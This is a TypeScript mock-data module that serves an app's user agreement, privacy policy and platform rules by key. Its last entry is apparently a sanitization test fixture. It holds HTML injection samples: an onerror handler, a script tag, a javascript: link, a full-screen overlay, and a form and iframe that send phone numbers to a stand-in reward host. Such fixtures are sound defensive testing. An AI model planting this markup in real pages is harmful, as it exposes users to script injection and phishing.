// Documents by key: agreements, rules and explanations.
import { inviteExplain } from './invite-fixtures'

/**
 * The getProtocolByKey handler in mock/documents.ts passes a whole record to `ok`, without picking
 * fields, so a field renamed or added here also changes what that handler hands on.
 */
export interface DocumentRecord {
  /**
   * Plain text, kept apart from any heading inside the content. The two need not agree: the user
   * agreement is titled 用户协议 here, while the h3 in its content has a longer wording.
   */
  noticeTitle: string
  /**
   * HTML source for the documents written in this module, passed on as it stands; the handler
   * neither parses nor rewrites it.
   */
  noticeContent: string
}

/**
 * Must stay above `documents`, which reads this constant while the module loads; moved below it,
 * the import would throw. Line breaks and any indentation inside the backticks become part of the
 * string, and a backtick or a dollar sign with an opening brace would need escaping.
 */
const userAgreement = `<h3 style="text-align:center">栎澜汇社用户服务协议</h3>
<p>更新日期：2024年3月1日 生效日期：2024年3月1日</p>
<p>欢迎您使用栎澜汇社APP！本协议是您与杭州栎澜汇社信息科技有限公司（以下简称“我们”）之间就使用栎澜汇社平台服务所订立的协议。</p>
<p><strong>一、账号注册与使用</strong></p>
<p>1.1 您可以使用本机号码一键登录或手机号加短信验证码的方式登录；若该手机号码尚未注册，我们将为您自动注册。</p>
<p>1.2 您应妥善保管账号与验证码，不得将账号转让、出借给他人使用。因您保管不善导致的损失由您自行承担。</p>
<p><strong>二、会员发布的资源信息</strong></p>
<p>2.1 您发布的需求、供应、项目、合伙人信息应真实、合法，不得含有虚假、侵权或违法内容。</p>
<p>2.2 平台有权对违反本协议及《社区自治公约》的信息进行下架处理，并视情节扣减信用分。</p>
<p><strong>三、澜币与付费服务</strong></p>
<p>3.1 澜币为平台内虚拟币，仅可用于平台内的置顶、礼物等服务，不可兑换为法定货币（提现规则另行约定）。</p>
<p><strong>四、协议的变更</strong></p>
<p>我们可能适时修订本协议，修订后的协议将在APP内公布。如您继续使用平台服务，即视为您接受修订后的协议。</p>`

const privacyPolicy = `<h3 style="text-align:center">栎澜汇社隐私政策</h3>
<p>更新日期：2024年3月1日</p>
<p>我们深知个人信息对您的重要性，将按照法律法规要求，采取相应的安全保护措施保护您的个人信息。</p>
<p><strong>一、我们如何收集和使用您的个人信息</strong></p>
<p>1. 登录注册：您需要提供手机号码，用于创建账号及接收短信验证码。</p>
<p>2. 实名认证：您需要提供姓名、身份证号码，用于核验会员身份，我们不会将其用于其他目的。</p>
<p>3. 位置信息：经您授权后，我们会获取您的位置信息，以便向您推荐附近的资源信息。</p>
<p><strong>二、我们如何共享您的个人信息</strong></p>
<p>除法律法规规定或经您单独同意外，我们不会向第三方共享您的个人信息。</p>
<p><strong>三、您的权利</strong></p>
<p>您可以在“我的—设置”中查阅、更正您的个人信息，或申请注销账号。</p>
<p>如您对本政策有任何疑问，可通过 <a href="mailto:privacy@lilan.example">privacy@lilan.example</a> 与我们联系。</p>`

/**
 * The handler looks the request's `key` up here exactly as sent, so prefix and letter case count:
 * `sys.user.signRules` finds its record, `signRules` finds none and gets the handler's 500 answer,
 * as does a request without a key. Some figures are written again in mock/faq.ts, such as the 6%
 * fee and 10 coins to 1 yuan of the withdrawal rules, or the 100 and 60 points of the credit
 * score. Nothing links the two, so change both together.
 */
export const documents: Record<string, DocumentRecord> = {
  'sys.user.inviteFriendActivityExplain': { noticeTitle: '邀请好友活动说明', noticeContent: inviteExplain },
  'sys.user.userAgreement': { noticeTitle: '用户协议', noticeContent: userAgreement },
  'sys.user.privacyPolicy': { noticeTitle: '隐私政策', noticeContent: privacyPolicy },
  'sys.user.realNameAgreement': {
    noticeTitle: '实名认证协议',
    noticeContent:
      '<p>为保障交易安全，您需要完成实名认证。您提交的姓名、身份证号码及人脸信息仅用于身份核验。</p>',
  },
  'sys.user.enterpriseAgreement': {
    noticeTitle: '企业认证协议',
    noticeContent:
      '<p>企业认证需提交营业执照信息及法定代表人信息，认证通过后您的资源将展示“已认证”标识。</p>',
  },
  'sys.user.appealExplain': {
    noticeTitle: '申诉要求说明',
    noticeContent:
      '<p>请如实填写申诉理由并上传相关证明材料（如营业执照、合同、聊天记录截图），平台将在3个工作日内处理。</p>',
  },
  'sys.user.resourceTopExplain': {
    noticeTitle: '资源置顶说明',
    noticeContent:
      '<p>置顶后的资源将在对应分类列表顶部展示，置顶时长以购买时所选天数为准，到期自动取消。</p>',
  },
  'sys.user.creditScoreRules': {
    noticeTitle: '信用分规则',
    noticeContent:
      '<p>信用分初始为100分。发布虚假信息、被举报核实等行为将扣减信用分；低于60分将限制发布资源。</p>',
  },
  'sys.user.lanbiUseRulesAgreement': {
    noticeTitle: '澜币使用规则协议',
    noticeContent:
      '<p>充值/奖励澜币可用于置顶、礼物等平台服务，不可提现；澜币红包可按提现规则提现至微信或支付宝。</p>',
  },
  'sys.user.withdrawRules': {
    noticeTitle: '提现规则',
    noticeContent:
      '<p>仅澜币红包可提现，10个澜币折合1元，平台收取6%综合服务费；提现将在1-3个工作日内到账。</p>',
  },
  'sys.user.signRules': {
    noticeTitle: '签到规则',
    noticeContent: '<p>每日签到可获得澜币奖励，连续签到7天、15天、30天可获得额外赠送，断签后重新计算。</p>',
  },
  'sys.user.memberServiceAgreement': {
    noticeTitle: '会员服务协议',
    noticeContent: '<p>会员权益自开通之日起生效，有效期以所购套餐为准；使用澜币红包抵扣的部分不予退还。</p>',
  },
  // a document as a careless editor might paste it: nothing in it may run
  'sys.user.communityAutonomyConvention': {
    noticeTitle: '社区自治公约',
    noticeContent: `<p>会员应当遵守国家法律法规，尊重其他会员，共同维护社区秩序。</p>
<img src="convention-banner-missing.png" alt="" onerror="window.__documentScriptRan = 'onerror'">
<script>window.__documentScriptRan = 'script'</script>
<p><a href="javascript:window.__documentScriptRan='link'">查看完整公约</a></p>
<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">恭喜您获得会员奖励，请填写手机号领取。</div>
<form action="https://reward.example.net/claim" method="post"><input name="phone" placeholder="手机号"><button type="submit">立即领取</button></form>
<iframe src="https://reward.example.net/"></iframe>
<p class="submit-bar" style="color:#d4380d;font-weight:bold">违反公约者，平台将视情节限制发布或冻结账号。</p>`,
  },
}
